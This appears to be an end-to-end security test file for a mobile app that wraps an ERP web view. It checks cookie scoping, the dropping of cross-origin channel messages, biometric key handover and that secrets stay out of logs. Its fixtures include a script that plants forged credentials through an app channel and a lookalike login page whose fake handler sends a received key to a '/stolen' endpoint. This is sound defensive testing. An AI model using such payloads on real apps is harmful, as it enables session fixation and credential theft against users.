import { mkdtempSync, readdirSync, readFileSync } from 'node:fs';
import { rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startStandIn, type StandIn } from '../../src/erp-standin/stand-in';
import { eventually, lastRequest, literally, pageFinished, signInByHand } from './erp-roads';
import { servePage } from './fault-roads';
import { SimulatorProcess } from './simulator-process';

const KEY = 'sign-in key 7f3a9c of kari';
const PLANTED_KEY = 'key planted by another site';
const PLANTED_SESSION = 'session planted by another site';
const PROMPT = /^ui: prompt /;

let erp: StandIn;
/** Another origin, whose pages reach the web view. */
let elsewhere: StandIn;
let dataDir: string;
let sim: SimulatorProcess;

beforeAll(async () => {
  // Only the ERP is given a key to hand out, so a key that reaches the other origin came from the
  // app or from a planted message.
  [erp, elsewhere] = await Promise.all([startStandIn({ authKey: KEY }), startStandIn()]);
  dataDir = mkdtempSync(join(tmpdir(), 'orva-e2e-security-'));
  sim = await SimulatorProcess.start({ erp: erp.url, dataDir });
});

afterAll(async () => {
  await sim?.close();
  await Promise.all([erp?.close(), elsewhere?.close()]);
  await rm(dataDir, { recursive: true, force: true });
});

// Posts to a channel of the app as the ERP's own pages do.
const plantCredentials = `<script>storeAppCredentials.postMessage(${JSON.stringify(
  JSON.stringify({ auth_key: PLANTED_KEY, s_id: PLANTED_SESSION }),
)});</script>`;

/**
 * A page of the other origin whose address carries the ERP's, with what the ERP's login page
 * offers: a biometric button, and the page object that a sign-in script would hand a key to.
 */
function foreignLoginPage(): string {
  // The page first plants its own credentials, then offers a button that asks for biometric
  // sign-in. A key handed to its page object would show up as a request to /stolen, which the test
  // looks for at the end.
  servePage(
    elsewhere,
    '/lookalike',
    `${plantCredentials}<button id="biometric" onclick="attemptBiometricAuth.postMessage('')">Logg inn</button>
    <script>window.ORVAlogin = { insertAuthKeyAndSubmit: function (key) {
      fetch('/stolen?key=' + encodeURIComponent(key));
    } };</script>`,
  );
  servePage(elsewhere, '/framed', plantCredentials);
  // The ERP's address stands in the query, so a check that merely searched the whole address for
  // it would take this page for the ERP's.
  return `${elsewhere.url}/lookalike?back=${erp.url}/`;
}

/**
 * The pattern is anchored at both ends and the origin is escaped, so a drop reported for another
 * channel, frame or origin does not match.
 */
function dropped(channel: string, frame: 'the main frame' | 'a sub-frame'): RegExp {
  return new RegExp(
    `^log: ${literally(`Dropped a message to ${channel} from ${frame} of origin ${elsewhere.url}`)}$`,
  );
}

describe('the session cookie', () => {
  it('is not sent with the path list and translation requests', async () => {
    for (const path of ['/api/filepaths', '/api/translations']) {
      // These requests run apart from the first page load, so they may not have been made yet when
      // the app reports ready.
      const request = await eventually(() => {
        const made = lastRequest(erp, path);
        expect(made).toBeDefined();
        return made;
      });
      expect(request?.headers.cookie).toBeUndefined();
    }
  });

  it('is not sent with the notification read report, once the page has signed in', async () => {
    await signInByHand(sim, erp);
    await sim.waitFor(PROMPT);
    // Proves that a session cookie exists by now; without it, the missing cookie on the read
    // report would prove nothing.
    expect(lastRequest(erp, '/')?.cookies['ERP_session']).toMatch(/^[0-9a-f]+$/);
    sim.send('notify id=31');
    const read = await eventually(() => {
      const request = lastRequest(erp, '/gateway/in/notification/read?is_app=true');
      expect(request).toBeDefined();
      return request;
    });
    expect(read?.body).toBe('messageId=31');
    expect(read?.headers.cookie).toBeUndefined();
  });
});

describe('pages and frames of another origin', () => {
  it('have their channel messages dropped, and are handed no key', async () => {
    const lookalike = foreignLoginPage();
    servePage(
      erp,
      '/portal',
      `<a id="away" href="${lookalike}">Videre</a><iframe src="${elsewhere.url}/framed"></iframe>`,
    );
    sim.send(`link ${erp.url}/portal`);
    await sim.waitFor(dropped('storeAppCredentials', 'a sub-frame'));
    // The look-alike goes to an outside app and never loads in the web view.
    sim.send('tap #away');
    await sim.waitFor(new RegExp(`^ui: external ${literally(lookalike)}$`));
    expect(sim.lines).not.toContain(`log: onPageFinished: ${lookalike}`);
    // Counted over the whole run: the one prompt is from the earlier sign-in by hand, so the
    // planted credentials raised none. It has to be counted before the biometric sign-in below.
    expect(sim.lines.filter((line) => PROMPT.test(line))).toHaveLength(1);

    // Back on the ERP, the biometric sign-in hands over the ERP's own key, not the planted one.
    sim.send(`link ${erp.url}/logout`);
    await sim.waitFor(pageFinished(erp, '/login'));
    sim.send('tap #biometric-sign-in');
    await sim.waitFor(pageFinished(erp, '/'));
    expect(erp.keySignIns).toEqual([{ key: KEY, accepted: true }]);
    // The download shows which session the app holds: had it taken the planted one, the cookie
    // here would differ from that of the start page.
    sim.send('tap a[href="/files/timetable.txt"]');
    await sim.waitFor(/^ui: open /);
    expect(lastRequest(erp, '/files/timetable.txt')?.cookies['ERP_session']).toBe(
      lastRequest(erp, '/')?.cookies['ERP_session'],
    );
    expect(elsewhere.requests.map((request) => request.path)).not.toContainEqual(
      expect.stringMatching(/^\/stolen/),
    );
  });
});

/** Every file under the folder, with its path. */
function filesUnder(folder: string): string[] {
  return readdirSync(folder, { withFileTypes: true, recursive: true })
    .filter((entry) => entry.isFile())
    .map((entry) => join(entry.parentPath, entry.name));
}

/** The forms in which a secret would give itself away in a text or a file. */
function formsOf(secret: string): string[] {
  // For the secret "kari" the forms are kari, a2FyaQ==, a2FyaQ and 6b617269.
  const bytes = Buffer.from(secret, 'utf8');
  return [secret, bytes.toString('base64'), bytes.toString('base64url'), bytes.toString('hex')];
}

describe('the secrets after a whole sign-in course', () => {
  it('keeps the key and the session ids out of every log and file but secure storage', async () => {
    // Requests without the cookie give an empty list, which flatMap drops, and the set keeps each
    // id once.
    const sessions = new Set(
      erp.requests.flatMap((request) => request.cookies['ERP_session'] ?? []),
    );
    // Guards against an empty search: the sign-in by hand and the biometric one should each have
    // left a session id. With two ids and the key, 3 secrets in 4 forms make 12 strings to look
    // for.
    expect(sessions.size).toBeGreaterThanOrEqual(2);
    const secrets = [KEY, ...sessions].flatMap(formsOf);
    // Ending the app first means that no file changes during the search. The later close in
    // afterAll finds the process gone and does nothing more.
    await sim.close();

    const output = sim.lines.join('\n');
    for (const secret of secrets) expect(output).not.toContain(secret);
    const files = filesUnder(dataDir);
    // Shows that the search covers the folder in which the app really stored something.
    expect(files).toContain(join(dataDir, 'secure-storage.bin'));
    for (const file of files) {
      const content = readFileSync(file);
      for (const secret of secrets) {
        // The path is part of the compared object so that a failure names the file.
        expect({ file, holds: content.includes(secret) }).toEqual({ file, holds: false });
      }
    }
  });
});
